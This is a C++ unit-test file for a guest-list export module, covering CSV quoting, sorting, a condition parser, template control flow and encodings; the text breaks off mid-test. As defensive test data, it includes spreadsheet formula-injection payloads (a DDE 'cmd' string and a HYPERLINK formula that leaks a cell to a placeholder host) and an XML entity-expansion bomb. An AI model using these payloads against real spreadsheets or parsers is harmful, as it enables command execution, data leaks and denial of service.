/*
 * Runs small XML templates through TQV_Export against a made-up event with five guests and
 * compares the lines that come back. The fixture installs its own field dictionary and open event
 * in process-wide services, so set-up and tear-down have to mirror each other. A typical test
 * writes a template into a temporary folder, passes settings in a TGenericDataSet whose values the
 * template reads as @NAME, and checks header, rows and the closing empty line. Other tests call
 * the helpers below the exporter directly: joining and reading delimited cells, parsing and
 * splitting conditions, and converting older selection fields.
 */
#include "reports/export.h"
#include "core/dates.h"

#include "core/services.h"
#include "event/guestimport.h"
#include "event/importrows.h"
#include "reports/reporttables.h"
#include "core/tests/support/core_fakes.h"
#include "core/tests/support/temphome.h"
#include "eventxmlfixture.h"

#include <gtest/gtest.h>

#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <sstream>

using namespace qv;
using namespace qv::testing;
namespace fs = std::filesystem;

namespace {

// Plain UTF-8 text for one guest. Even the age is a string, because SetField receives it that way
// and the field dictionary decides how it compares.
struct GuestRow {
    const char* surname;
    const char* firstname;
    const char* city;
    const char* age;
    const char* team;
};

// Guests with the values that trip delimited text: commas, quotes, line breaks,
// non-Latin names.
const GuestRow kGuests[] = {
    {"M\xC3\xBCller", "Anna", "Rome", "30", "A"},
    {"Smith, Jr.", "Bob", "Oslo", "4", "B"},
    {"O\"Brien", "Cara", "rome ", "45", "C"},
    {"\xE5\xBC\xA0", "\xE4\xBC\x9F", "Beijing", "9", "A"},          // 张 伟
    {"\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD\xD0\xBE\xD0\xB2\xD0\xB0", "Line1\r\nLine2", "Oslo", "10", "B"}, // Иванова
};

// Shared set-up for the tests that need guests. Expected results elsewhere rely on the order of
// kGuests, since an export without a sort key lists the guests in the order they were added here.
class ExportTest : public ::testing::Test {
protected:
    ExportTest()
    {
        // AGE has to be registered as an integer: the sort and condition tests expect 4, 9, 10,
        // 30, 45, whereas text order would put "10" before "4".
        fields.Add("AGE", TQVDatatype::qvInteger);
        fields.Add("SURNAME", TQVDatatype::qvString);
        // The previous pointer is kept so that the destructor can put it back; the services hold a
        // bare pointer to the member below, which dies with the fixture.
        saved = CoreServices().GuestDatasetFields;
        CoreServices().GuestDatasetFields = &fields;
        event = std::make_unique<TQV_Event>();
        env.host.SetOpenEvent(event.get());
        for (const GuestRow& r : kGuests) {
            TQV_Guest* g = event->AddNewGuest();
            TGenericDataSet* d = g->GetDataset();
            d->SetField("SURNAME", r.surname);
            d->SetField("FIRSTNAME", r.firstname);
            d->SetField("CITY", r.city);
            d->SetField("AGE", r.age);
            d->SetField("TEAM", r.team);
        }
        // A folder for the templates and output files of the running test, removed again by the
        // destructor.
        dir = MakeTempFolder("export");
    }
    // Undoes the constructor while the members still exist. The host lets go of the event before
    // it is destroyed, and the services get their old dictionary back before the fake one goes
    // away; otherwise both would be left with dangling pointers.
    ~ExportTest() override
    {
        env.host.SetOpenEvent(nullptr);
        event.reset();
        CoreServices().GuestDatasetFields = saved;
        fs::remove_all(dir);
    }
    // Wraps the body in an XML declaration and the QV_EXPORT root and returns the path of the
    // written file. Calls that keep the default name overwrite the same file, so a test that needs
    // two templates side by side must pass a name.
    std::string Template(const std::string& body, const std::string& name = "t.xml")
    {
        const fs::path p = dir / name;
        // The stream is a temporary, so it is flushed and closed at the end of this statement,
        // before anyone opens the returned path.
        std::ofstream(p, std::ios::binary) << "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<QV_EXPORT>" << body
                                           << "</QV_EXPORT>\n";
        return p.string();
    }
    // Builds a new exporter for every call, so no state carries over between runs in a loop. With
    // no params the output uses a comma and double quotes, as the first test shows.
    std::vector<std::string> Run(const std::string& body, const TGenericDataSet& params = TGenericDataSet())
    {
        TQV_Export exporter(Template(body));
        return exporter.ExecuteExport(params);
    }
    // Two column elements followed by whatever the caller passes, which ends up inside the same
    // GUESTLIST: a selection in one test, a third column when the caller appends it.
    static std::string Columns(const char* selection = "")
    {
        return std::string("<COLUMNFIELD field-name=\"SURNAME\" column-header=\"Surname\"/>"
                           "<COLUMNFIELD field-name=\"FIRSTNAME\" column-header=\"First name\"/>") +
               selection;
    }
    // Exports the surname column alone and returns the names in output order, without header and
    // closing line. An empty conditions text leaves out the GUESTSELECTION element altogether, so
    // it tests a list without any selection.
    std::vector<std::string> Surnames(const std::string& sortedBy, const std::string& conditions)
    {
        TGenericDataSet params;
        // A semicolon and a tilde occur in none of the test names, so "Smith, Jr." and O"Brien
        // come back bare and can be compared directly instead of in quoted form.
        params.SetField("EXP_FIELDSEP", ";");
        params.SetField("EXP_FIELDQUOTE", "~");
        params.SetField("COND", conditions);
        // Read by the condition TEAM*=@GROUPS. The blank after the comma is deliberate input: team
        // C must still match.
        params.SetField("GROUPS", "A, C");
        const std::vector<std::string> lines = Run(
            "<GUESTLIST sorted-by=\"" + sortedBy + "\"><COLUMNFIELD field-name=\"SURNAME\" column-header=\"S\"/>" +
                (conditions.empty() ? std::string() : "<GUESTSELECTION><sel-conditions value=\"@COND\"/></GUESTSELECTION>") +
                "</GUESTLIST>",
            params);
        // Cuts off the header and the closing empty line. This needs at least two lines, which a
        // guest list with a column delivers even when no guest matches.
        return {lines.begin() + 1, lines.end() - 1};
    }

    EventXmlEnvironment env;
    TFakeGuestDatasetFields fields;
    IGuestDatasetFields* saved = nullptr;
    std::unique_ptr<TQV_Event> event;
    fs::path dir;
};

} // namespace

// Pins the basic shape of a guest list. The ages are 30, 4, 45, 9 and 10, so AGE>=10 keeps three
// guests, and header plus three rows plus the empty line make five.
TEST_F(ExportTest, GuestListIsHeaderRowsAndOneEmptyLine)
{
    TGenericDataSet params;
    params.SetField("COND", "AGE>=10");
    const std::vector<std::string> lines =
        Run("<GUESTLIST>" + Columns("<GUESTSELECTION><sel-conditions value=\"@COND\"/></GUESTSELECTION>") +
                "</GUESTLIST>",
            params);
    ASSERT_EQ(lines.size(), 5u);
    EXPECT_EQ(lines[0], "Surname,First name");
    EXPECT_EQ(lines[1], "M\xC3\xBCller,Anna");
    // The quote inside the name is doubled and the whole cell is put in quotes; the first name
    // needs neither.
    EXPECT_EQ(lines[2], "\"O\"\"Brien\",Cara");
    // A line break inside a cell stays within one returned string, so the number of strings counts
    // records and not physical text lines.
    EXPECT_EQ(lines[3], "\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD\xD0\xBE\xD0\xB2\xD0\xB0,\"Line1\r\nLine2\"");
    EXPECT_EQ(lines[4], "");
    // No columns: no line at all.
    EXPECT_TRUE(Run("<GUESTLIST/>").empty());
}

// Dates and times are written as the import reads them back: four-digit years, the
// 24-hour clock, midnight kept; a text that is no date stays as it is.
TEST_F(ExportTest, DatesAndTimesReadBackAsTheyWere)
{
    // The services point at this same dictionary object, so types added here apply to the exports
    // below without installing anything again.
    fields.Add("BIRTHDATE", TQVDatatype::qvDate);
    fields.Add("ARRIVAL", TQVDatatype::qvDateTime);
    fields.Add("ARRIVAL_TIME", TQVDatatype::qvTime);
    struct Case {
        const char* field;
        const char* stored;
        const char* written;
    } cases[] = {
        {"BIRTHDATE", "1980-05-17", "1980-05-17"},
        {"BIRTHDATE", "1905-01-02", "1905-01-02"},
        {"BIRTHDATE", "2031-12-31", "2031-12-31"},
        {"BIRTHDATE", "soon", "soon"},
        {"BIRTHDATE", "", ""},
        {"ARRIVAL_TIME", "1899-12-30T18:30:00.000Z", "18:30"},
        {"ARRIVAL_TIME", "1899-12-30T00:00:00.000Z", "00:00"},
        {"ARRIVAL_TIME", "07:05:09", "07:05:09"},
        {"ARRIVAL_TIME", "late", "late"},
        {"ARRIVAL", "2024-06-01T18:30:00", "2024-06-01 18:30"},
        {"ARRIVAL", "2024-06-01T00:00:00", "2024-06-01 00:00"},
    };
    // Each case writes its value into all the guests, so the first row after the header shows it
    // whichever guest comes first.
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.field) + " " + c.stored);
        for (int32_t i = 0; i < event->GetGuestList().GetCount(); ++i)
            event->GetGuestList().GetGuest(i)->GetDataset()->SetField(c.field, c.stored);
        const std::vector<std::string> lines =
            Run(std::string("<GUESTLIST><COLUMNFIELD field-name=\"") + c.field + "\" column-header=\"V\"/></GUESTLIST>");
        // Stops this test before lines[1] is read if the export returned no row.
        ASSERT_GE(lines.size(), 2u);
        EXPECT_EQ(lines[1], c.written);
        const std::string field = c.field;
        // Picks the converter for the field's type. Both texts go through it, so a stored time
        // with a date in front and the written "18:30" have to give the same value, although the
        // texts differ.
        const auto value = field == "BIRTHDATE" ? TextToDate : field == "ARRIVAL" ? TextToDateTime : TextToTime;
        EXPECT_EQ(value(lines[1]), value(c.stored)) << "the same value read back";
    }
}

// Checks the quoting against an independent CSV reader instead of the program's own import. It
// needs python3 on the path.
TEST_F(ExportTest, CsvFileReadsBackWithPythonsCsvModule)
{
    TGenericDataSet params;
    const std::vector<std::string> lines =
        Run("<GUESTLIST sorted-by=\"SURNAME\">" + Columns() + "<COLUMNFIELD field-name=\"CITY\"/></GUESTLIST>", params);
    // As the settings dialog writes it: UTF-8 with a byte-order mark, CR LF after each line.
    const fs::path csv = dir / "guests.csv";
    {
        // The inner block closes the stream, so the file is complete before the script reads it.
        std::ofstream out(csv, std::ios::binary);
        out << "\xEF\xBB\xBF";
        for (const std::string& l : lines)
            out << l << "\r\n";
    }
    const fs::path script = dir / "read.py";
    // Opening with newline='' keeps the CR LF inside Ivanova's first name, and utf-8-sig removes
    // the byte-order mark, which would otherwise stick to the first header. json.dumps escapes
    // non-ASCII characters by default, so the output does not depend on the console's encoding.
    std::ofstream(script) << "import csv, json, sys\n"
                             "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                             "    print(json.dumps(list(csv.reader(f))))\n";
    const std::string cmd = "python3 " + script.string() + " " + csv.string();
    FILE* p = popen(cmd.c_str(), "r");
    ASSERT_NE(p, nullptr);
    std::string out;
    char buf[4096];
    // fread returns 0 at the end of the output, which ends the loop. Exactly n bytes are appended
    // because the buffer has no terminator.
    while (size_t n = fread(buf, 1, sizeof buf, p))
        out.append(buf, n);
    // pclose waits for the script and returns its exit status; a Python error makes it non-zero.
    ASSERT_EQ(pclose(p), 0) << out;
    const auto rows = nlohmann::json::parse(out);
    ASSERT_EQ(rows.size(), 7u); // header, five guests and the empty last line
    // The CITY column was given no column-header, so its field name serves as the header.
    EXPECT_EQ(rows[0], nlohmann::json({"Surname", "First name", "CITY"}));
    EXPECT_TRUE(rows[6].empty());
    std::vector<std::string> surnames;
    for (size_t i = 1; i < 6; ++i)
        surnames.push_back(rows[i][0]);
    // Surname order puts the Latin names first, then the Cyrillic and the Chinese one. That makes
    // Ivanova row 4, which the check after this one relies on.
    EXPECT_EQ(surnames, (std::vector<std::string>{"M\xC3\xBCller", "O\"Brien", "Smith, Jr.",
                                                  "\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD\xD0\xBE\xD0\xB2\xD0\xB0",
                                                  "\xE5\xBC\xA0"}));
    EXPECT_EQ(rows[4][1], "Line1\r\nLine2");
}

// With a tab as separator a comma is ordinary text: "x,y" stays bare while "a\tb" gets quotes.
// Cells holding a quote or a line break are still quoted.
TEST_F(ExportTest, TabSeparatedForTheClipboardQuotesOnlyWhatNeedsIt)
{
    TGenericDataSet params;
    params.SetField("EXP_FIELDSEP", "\t");
    params.SetField("EXP_FIELDQUOTE", "");
    EXPECT_EQ(JoinExportValues({"a\tb", "say \"hi\"", "plain", "x,y"}, "\t", "\""),
              "\"a\tb\"\t\"say \"\"hi\"\"\"\tplain\tx,y");
    const std::vector<std::string> lines = Run("<GUESTLIST sorted-by=\"AGE\">" + Columns() + "</GUESTLIST>", params);
    ASSERT_EQ(lines.size(), 7u);
    EXPECT_EQ(lines[1], "Smith, Jr.\tBob");
    EXPECT_EQ(lines[3], "\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD\xD0\xBE\xD0\xB2\xD0\xB0\t\"Line1\r\nLine2\"");
}

// A cell a spreadsheet would run as a formula goes out behind an apostrophe; numbers,
// phone numbers and plain text go out as they are; the import reads each back unchanged.
TEST_F(ExportTest, FormulaCellsAreGuardedAndReadBackUnchanged)
{
    // Value is the cell's content, Written its form in the file. A leading =, @, +, -, tab or
    // carriage return brings the apostrophe unless the text looks like a number or phone number.
    // Existing apostrophes before such a character gain one more, so taking one off restores the
    // text: '=1+1 is written as ''=1+1. The value 'quoted' has no such character after its
    // apostrophe and stays as it is.
    const struct {
        std::string Value, Written;
    } cases[] = {
        {"=HYPERLINK(\"http://x.test/?\"&B2,\"open\")", "\"'=HYPERLINK(\"\"http://x.test/?\"\"&B2,\"\"open\"\")\""},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3+cmd", "'-2+3+cmd"},
        {"\tindented", "'\tindented"},
        {"\r=1+1", "\"'\r=1+1\""},
        {"'=1+1", "''=1+1"}, // its own apostrophe survives the import
        {"''@x", "'''@x"},
        {"+49 30 1234-56", "+49 30 1234-56"},
        {"-12,50", "\"-12,50\""},
        {"-3.25", "-3.25"},
        {"+(0)30/123", "+(0)30/123"},
        {"-", "-"},
        {"'quoted'", "'quoted'"},
        {"a=b", "a=b"},
        {"", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.Value);
        // The second cell proves that the separator still splits the line. The guard goes on
        // before the quoting, which is why it stands inside the quotes in "'=HYPERLINK...".
        const std::string line = JoinExportValues({c.Value, "x"}, ",", "\"");
        EXPECT_EQ(line, c.Written + ",x");
        // Reading runs in the opposite order: ReadImportLine first removes the quotes, then
        // UnguardFormulaCell takes off the apostrophe.
        const std::vector<std::string> read = ReadImportLine(line, ",");
        ASSERT_EQ(read.size(), 2u);
        EXPECT_EQ(UnguardFormulaCell(read[0]), c.Value);
    }
}

// Names beginning with an umlaut or accent sort where the report tables put them.
TEST_F(ExportTest, NamesSortInTheReportsCollation)
{
    // These five join the fixture's guests; team U lets both sides of the comparison pick them out
    // again.
    for (const char* name : {"Zander", "\xC3\x96zdemir", "Berg", "\xC3\x89mile", "\xC3\x84hler"}) {
        TGenericDataSet* d = event->AddNewGuest()->GetDataset();
        d->SetField("SURNAME", name);
        d->SetField("TEAM", "U");
    }
    // Accented capitals sort with their base letter. Plain byte order would put the three names
    // that begin with byte C3 behind "Zander", whose Z is 5A.
    const std::vector<std::string> expected = {"\xC3\x84hler", "Berg", "\xC3\x89mile", "\xC3\x96zdemir", "Zander"};
    EXPECT_EQ(Surnames("SURNAME|FIRSTNAME", "TEAM==U"), expected);
    // Collects the same guests by hand in the order they were added, so the order checked below
    // comes from SortGuests and not from the export.
    std::vector<TQV_Guest*> report;
    for (int32_t i = 0; i < event->GetGuestList().GetCount(); ++i)
        if (event->GetGuestList().GetGuest(i)->GetDataset()->GetField("TEAM") == "U")
            report.push_back(event->GetGuestList().GetGuest(i));
    SortGuests(report, "SURNAME|FIRSTNAME");
    std::vector<std::string> reportNames;
    for (TQV_Guest* g : report)
        reportNames.push_back(g->GetDataset()->GetField("SURNAME"));
    EXPECT_EQ(reportNames, expected);
}

// Runs sort keys and condition texts through a whole export. Where sortedBy is empty, the expected
// names stand in the order of kGuests.
TEST_F(ExportTest, SortKeysAndConditionsSelectAsTheReportDoes)
{
    const std::string zhang = "\xE5\xBC\xA0", ivanova = "\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD\xD0\xBE\xD0\xB2\xD0\xB0";
    // Sort keys are split at a bar or a blank, and #D turns a key around. CITY SURNAME#D thus
    // gives Beijing, then Oslo with Ivanova before Smith. Text matches ignore case: *SL finds
    // Oslo. In the grouped case Rome or Oslo admits ages 30, 4, 45 and 10, and AGE>9 then drops
    // the 4.
    struct Case {
        std::string sortedBy, conditions;
        std::vector<std::string> expected;
    } cases[] = {
        {"AGE", "", {"Smith, Jr.", zhang, ivanova, "M\xC3\xBCller", "O\"Brien"}},       // integers, "10" after "9"
        {"AGE#D", "", {"O\"Brien", "M\xC3\xBCller", ivanova, zhang, "Smith, Jr."}},
        {"TEAM|SURNAME", "", {"M\xC3\xBCller", zhang, "Smith, Jr.", ivanova, "O\"Brien"}},
        {"CITY SURNAME#D", "", {zhang, ivanova, "Smith, Jr.", "M\xC3\xBCller", "O\"Brien"}}, // "Rome" < "rome "
        {"", "AGE>30", {"O\"Brien"}},                                                   // "4" is not above 30
        {"", "AGE<10", {"Smith, Jr.", zhang}},
        {"", "CITY==Rome", {"M\xC3\xBCller", "O\"Brien"}},                              // "rome " too
        {"", "CITY=Rome", {"M\xC3\xBCller", "Smith, Jr.", "O\"Brien", zhang, ivanova}}, // invalid, dropped
        {"", "TEAM*=@GROUPS", {"M\xC3\xBCller", "O\"Brien", zhang}},
        {"", "TEAM!*=A,B", {"O\"Brien"}},
        {"", "%Name/SURNAME=%sm", {"Smith, Jr."}},
        {"", "CITY=*SL", {"Smith, Jr.", ivanova}},
        {"", "CITY!=*o", {zhang}},
        {"", "&&(CITY==Rome:||CITY==Oslo):AGE>9", {"M\xC3\xBCller", "O\"Brien", ivanova}},
        // A failed AND ends the test: an OR outside a group cannot bring a row back.
        {"", "CITY==Rome\xE2\x94\x82||CITY==Oslo", {"M\xC3\xBCller", "O\"Brien"}},
        // A close without its open acts as OR and keeps the bottom value.
        {"", "CITY==Oslo:||CITY==Beijing)", {"Smith, Jr.", ivanova}},
        {"", "||CITY==Beijing)", {"M\xC3\xBCller", "Smith, Jr.", "O\"Brien", zhang, ivanova}},
        {"", "ANY", {"M\xC3\xBCller", "Smith, Jr.", "O\"Brien", zhang, ivanova}},
    };
    // The message names both inputs, because many cases share the same expected list.
    for (const Case& c : cases)
        EXPECT_EQ(Surnames(c.sortedBy, c.conditions), c.expected) << c.sortedBy << " / " << c.conditions;
}

// Tests the two steps behind a selection separately: cutting the text into conditions and taking
// one condition apart.
TEST_F(ExportTest, ConditionParserAndListSplitting)
{
    // A condition without a prefix counts as AND, and a bracket makes it the opening or closing
    // form. The label between % and / is dropped, so %Label/SURNAME=%Sch leaves the field SURNAME.
    // A list such as A,B stays one value here, and =x, which has no field, becomes coAny.
    struct Case {
        const char* text;
        TBoolOp op;
        const char* field;
        TConditionOp cond;
        const char* value;
    } cases[] = {
        {"&&(CITY==Rome", boAND_Open, "CITY", coEqual, "Rome"},
        {"(AGE>=18", boAND_Open, "AGE", coGeq, "18"},
        {"||CITY==Oslo)", boOR_Close, "CITY", coEqual, "Oslo"},
        {"||X<>1", boOR, "X", coNotEqual, "1"},
        {"NAME!=*ab", boAND, "NAME", coNotMatch, "ab"},
        {"NAME!*=A,B", boAND, "NAME", coNotIn, "A,B"},
        {"%Label/SURNAME=%Sch", boAND, "SURNAME", coMatchStart, "Sch"},
        {"!SEATED", boAND, "", coNotSeated, ""},
        {"=x", boAND, "", coAny, ""},
    };
    for (const Case& c : cases) {
        const TCondition p = ParseCondition(c.text, TConditionKind::Guest);
        EXPECT_EQ(p.FBoolOp, c.op) << c.text;
        EXPECT_EQ(p.FFieldName, c.field) << c.text;
        EXPECT_EQ(p.FOperator, c.cond) << c.text;
        EXPECT_EQ(p.FFieldValue, c.value) << c.text;
    }
    // Quotes around a whole condition protect the colon in it and are removed; the doubled quotes
    // in the third part are not at its start and stay.
    EXPECT_EQ(SplitConditionText("A==1:\"B==x:y\":C==\"\"q\"\"", false),
              (std::vector<std::string>{"A==1", "B==x:y", "C==\"\"q\"\""}));
    // Once the bar character occurs, a colon no longer separates, so B==2:3 stays whole. The
    // literal is broken before the B because a hex escape would otherwise swallow it as a further
    // digit.
    EXPECT_EQ(SplitConditionText("A==1 x\xE2\x94\x82" "B==2:3", false), (std::vector<std::string>{"A==1 x", "B==2:3"}));
    // With the second argument true a blank separates as well, which the call before this one
    // leaves inside "A==1 x".
    EXPECT_EQ(SplitConditionText("A==1 B==2:C==3", true), (std::vector<std::string>{"A==1", "B==2", "C==3"}));
}

// Covers the control elements of a template with bodies that print short marks, so the result
// shows which rounds and branches ran.
TEST_F(ExportTest, CommandsLoopsBranchesAndBreaks)
{
    // A step of 0 runs no round, and a break or continue inside an if acts on the loop around it:
    // "ii" is rounds 1 and 2, with the break after the second mark. The if compares without regard
    // to case, while a case value must match exactly, so "abc" skips "ABC". A lone @ and the text
    // =concat(...) pass through unchanged.
    struct Case {
        std::string body;
        std::string expected;
    } cases[] = {
        {"<for var=\"I\" start=\"3\" end=\"1\" increment=\"-1\">@<set var=\"X\" value=\"@I\"/>x</for>", "@x@x@x"},
        {"<for var=\"I\" start=\"1\" end=\"3\"><if select=\"@I\" value=\"2\"><continue/></if>n</for>", "nn"},
        {"<for var=\"I\" start=\"1\" end=\"5\" increment=\"0\">n</for>", ""},
        {"<select value=\"abc\"><case value=\"ABC\">upper</case><case value=\"abc\">lower<break/>"
         "after</case><case value=\"abc\">again</case></select>",
         "lower"},
        {"<if select=\"ABC\" value=\"abc\">same</if><if select=\"a\" value=\"b\" operator=\"not\">differ</if>",
         "samediffer"},
        {"<for var=\"I\" start=\"1\" end=\"9\">i<if select=\"@I\" value=\"2\"><break/></if></for>", "ii"},
        {"a<br/>b", "a\nb"},
        {"<x>=concat(@A,'!')</x>", "=concat(@A,'!')"},
    };
    for (const Case& c : cases) {
        TGenericDataSet params;
        params.SetField("A", "hey");
        const std::vector<std::string> lines = Run(c.body, params);
        // Joins the lines with a newline so that one string can show where br started a new one.
        std::string joined;
        for (size_t i = 0; i < lines.size(); ++i)
            joined += (i ? "\n" : "") + lines[i];
        EXPECT_EQ(joined, c.expected) << c.body;
    }
}

// Feeds broken, foreign, very deep and self-multiplying templates to the exporter. A refusal must
// be an EExportTemplateError with a useful message, and reading must end within a time limit.
TEST_F(ExportTest, HostileTemplatesFailCleanlyOrStop)
{
    // expect is a part of the error message that must appear. An empty text means that either
    // outcome is accepted, being read or being refused.
    struct Case {
        const char* name;
        std::string bytes;
        const char* expect;
    } cases[] = {
        {"broken.xml", "<QV_EXPORT>\n<GUESTLIST>\n</QV_EXPORT>\n", "line 3"},
        {"notexport.xml", "<QV_REPORT/>", "QV_EXPORT"},
        {"deep.xml", "<QV_EXPORT>" + [] {
             std::string s;
             for (int i = 0; i < 400; ++i)
                 s += "<a>";
             // The tags are closed again, so the document is well formed and its depth is the one
             // reason to refuse it.
             for (int i = 0; i < 400; ++i)
                 s += "</a>";
             return s;
         }() + "</QV_EXPORT>",
         "nested"},
        {"bomb.xml",
         "<!DOCTYPE QV_EXPORT [<!ENTITY a \"aaaaaaaaaa\"><!ENTITY b \"&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;\">"
         "<!ENTITY c \"&b;&b;&b;&b;&b;&b;&b;&b;&b;&b;\"><!ENTITY d \"&c;&c;&c;&c;&c;&c;&c;&c;&c;&c;\">"
         "<!ENTITY e \"&d;&d;&d;&d;&d;&d;&d;&d;&d;&d;\"><!ENTITY f \"&e;&e;&e;&e;&e;&e;&e;&e;&e;&e;\">]>"
         "<QV_EXPORT>&f;&f;&f;&f;&f;&f;&f;&f;&f;&f;</QV_EXPORT>",
         ""},
    };
    for (const Case& c : cases) {
        const fs::path p = dir / c.name;
        std::ofstream(p, std::ios::binary) << c.bytes;
        const auto start = std::chrono::steady_clock::now();
        try {
            TQV_Export exporter(p.string());
            // A template that parses must still run to its end.
            const std::vector<std::string> lines = exporter.ExecuteExport(TGenericDataSet());
            // The entities grow tenfold per step: a is 10 characters, f is 1,000,000, and the root
            // holds ten of them. Full expansion is therefore 10,000,000 characters, the upper
            // bound here.
            EXPECT_LE(lines.empty() ? 0u : lines[0].size(), 10000000u) << c.name;
            // Reached when the template was read, which is right just for the case with an empty
            // expect.
            EXPECT_STREQ(c.expect, "") << c.name << " was read";
        } catch (const EExportTemplateError& e) {
            // The message has to name the file. In the check after it, searching for an empty
            // expect succeeds at position 0, so that case passes there too.
            EXPECT_NE(std::string(e.what()).find(p.string()), std::string::npos) << e.what();
            EXPECT_NE(std::string(e.what()).find(c.expect), std::string::npos) << e.what();
        }
        EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(20)) << c.name;
    }
    // A loop that would run for ever stops after a million rounds.
    TQV_Export loop(Template("<for var=\"I\" start=\"0\" end=\"9223372036854775807\">x</for>", "loop.xml"));
    // The end value is the largest signed 64-bit number, so the step limit has to end this loop.
    const std::vector<std::string> lines = loop.ExecuteExport(TGenericDataSet());
    ASSERT_EQ(lines.size(), 1u);
    // One x is printed per round, so the length of the line is the number of rounds.
    EXPECT_EQ(lines[0].size(), size_t(TQV_Export::kMaxLoopSteps));
    // A missing file is reported by the constructor, before anything is executed.
    EXPECT_THROW(TQV_Export((dir / "missing.xml").string()), EExportTemplateError);
}

// The same word in five encodings must come out as the same UTF-8 text.
TEST_F(ExportTest, TemplateEncodings)
{
    // The byte-order mark wins over a contradicting declaration. Without either, bytes that are
    // valid UTF-8 are read as such, and a lone E9 falls back to Windows-1252. The UTF-16 text
    // contains zero bytes, so its length is given: 2 for the mark, 22 and 24 for the tags and 8
    // for the word make 56.
    struct Case {
        const char* name;
        std::string bytes;
    } cases[] = {
        {"bom8.xml", "\xEF\xBB\xBF<?xml version=\"1.0\" encoding=\"windows-1252\"?><QV_EXPORT>caf\xC3\xA9</QV_EXPORT>"},
        {"declared.xml", "<?xml version=\"1.0\" encoding=\"Windows-1252\"?><QV_EXPORT>caf\xE9</QV_EXPORT>"},
        {"utf8.xml", "<QV_EXPORT>caf\xC3\xA9</QV_EXPORT>"},
        {"cp1252.xml", "<QV_EXPORT>caf\xE9</QV_EXPORT>"},
        {"utf16.xml", std::string("\xFF\xFE<\0Q\0V\0_\0E\0X\0P\0O\0R\0T\0>\0c\0a\0f\0\xE9\0<\0/\0Q\0V\0_\0E\0X\0P\0O\0R\0T\0>\0", 56)},
    };
    for (const Case& c : cases) {
        const fs::path p = dir / c.name;
        std::ofstream(p, std::ios::binary) << c.bytes;
        TQV_Export exporter(p.string());
        EXPECT_EQ(exporter.ExecuteExport(TGenericDataSet()), std::vector<std::string>{"caf\xC3\xA9"}) << c.name;
    }
}

// Needs no event, because the conversion works on a data set alone: older RPTSEL_ fields are
// turned into conditions in front of the existing RPTSEL_CONDITIONS text.
TEST(LegacySelections, ConvertOnceWithTheExistingSeparator)
{
    // In the first case the three FREE fields merge into one condition, SURNAME plus =% plus Sch,
    // joined by the colon the old text already uses. ANY and an empty value add nothing. In the
    // third case the old text uses the bar, so the new condition is joined with a bar too.
    struct Case {
        std::vector<std::pair<std::string, std::string>> fields;
        std::string expected;
    } cases[] = {
        {{{"RPTSEL_SEATED", "1"}, {"RPTSEL_FREE_FIELD", "SURNAME"}, {"RPTSEL_FREE_MATCHTYPE", "=%"},
          {"RPTSEL_FREE_CONTENT", "Sch"}, {"RPTSEL_CONDITIONS", "AGE>9:"}},
         "&&%RPTSEL_SEATED/1:&&SURNAME=%Sch:AGE>9:"},
        {{{"RPTSEL_PHASE", "ANY"}, {"RPTSEL_GUEST", ""}, {"RPTSEL_CONDITIONS", "CITY==Rome"}}, "CITY==Rome"},
        {{{"RPTSEL_GUEST", "KIND==VIP"}, {"RPTSEL_CONDITIONS", "A==1\xE2\x94\x82" "B==2"}},
         "&&%RPTSEL_GUEST/KIND==VIP\xE2\x94\x82" "A==1\xE2\x94\x82" "B==2"},
    };
    for (const Case& c : cases) {
        TGenericDataSet s;
        for (const auto& [k, v] : c.fields)
            s.SetField(k, v);
        // Works in place and removes the old fields, as the loop below checks. Their absence is
        // what makes the second call return false and leave the text alone.
        ConvertLegacySelections(s);
        EXPECT_EQ(s.GetField("RPTSEL_CONDITIONS"), c.expected);
        for (const auto& [k, v] : c.fields)
            if (k != "RPTSEL_CONDITIONS")
                EXPECT_FALSE(s.ContainsField(k)) << k;
        EXPECT_FALSE(ConvertLegacySelections(s)); // the second time finds nothing
        EXPECT_EQ(s.GetField("RPTSEL_CONDITIONS"), c.expected);
    }
    // The converted selection with the bar separator still selects as one list.
    TSelections sel(TConditionKind::Guest, nullptr);
    // Joining with a colon here would not split, because the bar turns colons into ordinary text.
    // The label before the slash is dropped, which leaves KIND as the field.
    sel.AddConditions("&&%RPTSEL_GUEST/KIND==VIP\xE2\x94\x82" "A==1\xE2\x94\x82" "B==2");
    ASSERT_EQ(sel.Conditions().size(), 3u);
    EXPECT_EQ(sel.Conditions()[0].FFieldName, "KIND");
    EXPECT_EQ(sel.Conditions()[0].FFieldValue, "VIP");
}

// Runs the template the program ships with, so its names for the settings are tested along with
// the exporter. QV_DATA_DIR must be set in the environment, since a std::string cannot be built
// from a null pointer.
TEST_F(ExportTest, ShippedTemplateExportsTheGuestListAsConfigured)
{
    const std::string shipped = std::string(std::getenv("QV_DATA_DIR")) + "/templates/process_export.xml";
    TQV_Export exporter(shipped);
    TGenericDataSet settings;
    settings.SetField("RPT_TYPE", "GUESTLIST");
    settings.SetField("RPT_GUESTLIST_COLS", "SURNAME,AGE");
    // The descriptions pair up with the columns by position. The second is empty, so AGE is headed
    // by its field name.
    settings.SetField("RPT_GUESTLIST_DESCS", "\"Family name\",");
    settings.SetField("RPT_SORTED_BY", "AGE#D");
    // Oslo leaves ages 4 and 10, and AGE>=5 then leaves Ivanova alone.
    settings.SetField("RPTSEL_CONDITIONS", "CITY==Oslo\xE2\x94\x82" "AGE>=5");
    settings.SetField("EXP_FIELDSEP", ",");
    settings.SetField("EXP_FIELDQUOTE", "\"");
    const std::vector<std::string> lines = exporter.ExecuteExport(settings);
    EXPECT_EQ(lines, (std::vector<std::string>{"Family name,AGE",
                                               "\xD0\x98\xD0\xB2\xD0\xB0\xD0\xBD\xD0\xBE\xD0\xB2\xD0\xB0,10", ""}));
    // A second run with other settings starts afresh.
    settings.SetField("RPTSEL_CONDITIONS", "");
    settings.SetField("RPT_GUESTLIST_COLS", "FIRSTNAME");
